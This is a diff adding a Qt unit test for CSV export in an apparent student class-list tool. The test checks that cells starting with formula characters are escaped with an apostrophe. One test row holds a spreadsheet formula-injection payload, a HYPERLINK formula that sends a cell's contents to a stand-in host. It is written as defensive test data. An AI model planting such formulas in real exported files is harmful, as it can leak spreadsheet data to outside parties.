@@ -281,6 +281,57 @@ private Q_SLOTS:
         QCOMPARE(fromCsv, expectedReasons);
     }
 
+    // What a student typed, or named a file, that a spreadsheet program
+    // would run as a formula stays text: an apostrophe before it. The
+    // counts stay numbers.
+    void csvReadBackKeepsFormulasText_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("group");
+        QTest::addColumn<QString>("file");
+        QTest::addColumn<QStringList>("cells"); // Nome, Turma, Acertos, Arquivo as read back
+        // clang-format off
+        QTest::newRow("a formula for a name")
+            << "=HYPERLINK(\"http://x.example/?\"&A1;\"nota\")" << "1º A" << "a.pdf"
+            << QStringList{"'=HYPERLINK(\"http://x.example/?\"&A1;\"nota\")", "1º A", "12", "a.pdf"};
+        QTest::newRow("plus, minus and at") << "+55 21" << "-1" << "@soma.pdf"
+            << QStringList{"'+55 21", "'-1", "12", "'@soma.pdf"};
+        // A sheet's record keeps no tab or line break in a name; a file's
+        // name may hold them.
+        QTest::newRow("a tab before a file's name") << "Ana" << "1º B" << "\tb.pdf"
+            << QStringList{"Ana", "1º B", "12", "'\tb.pdf"};
+        QTest::newRow("a carriage return before a file's name") << "Ana" << "1º B" << "\rb.pdf"
+            << QStringList{"Ana", "1º B", "12", "'\rb.pdf"};
+        QTest::newRow("a sign inside is plain text") << "Ana=Bia" << "1º-A" << "c-d.pdf"
+            << QStringList{"Ana=Bia", "1º-A", "12", "c-d.pdf"};
+        QTest::newRow("an apostrophe already") << "'=1" << "'A" << "e.pdf"
+            << QStringList{"'=1", "'A", "12", "e.pdf"};
+        // clang-format on
+    }
+    void csvReadBackKeepsFormulasText()
+    {
+        QFETCH(QString, name);
+        QFETCH(QString, group);
+        QFETCH(QString, file);
+        QFETCH(QStringList, cells);
+        if (!has("python3"))
+            QSKIP("python3 is not installed");
+        QTemporaryDir dir;
+        put(dir.filePath(file), sheet(name, group, 12));
+        ClassList list;
+        list.add({readClassSheet(dir.filePath(file))});
+        // The window's table shows what was typed, as it was typed.
+        QCOMPARE(list.cells(list.sheets().front()).mid(0, 2), (QStringList{name, group}));
+        const QString path = dir.filePath(QStringLiteral("turma.csv"));
+        put(path, list.csv());
+        QString error;
+        const QList<QStringList> rows = parsedCsv(path, &error);
+        QVERIFY2(rows.size() == 2, qPrintable(error));
+        const QStringList row = rows[1];
+        QCOMPARE((QStringList{row.value(0), row.value(1), row.value(3), row.value(row.size() - 2)}),
+                 cells);
+    }
+
     void report()
     {
         if (!has("pdftotext") || !has("pdfinfo"))
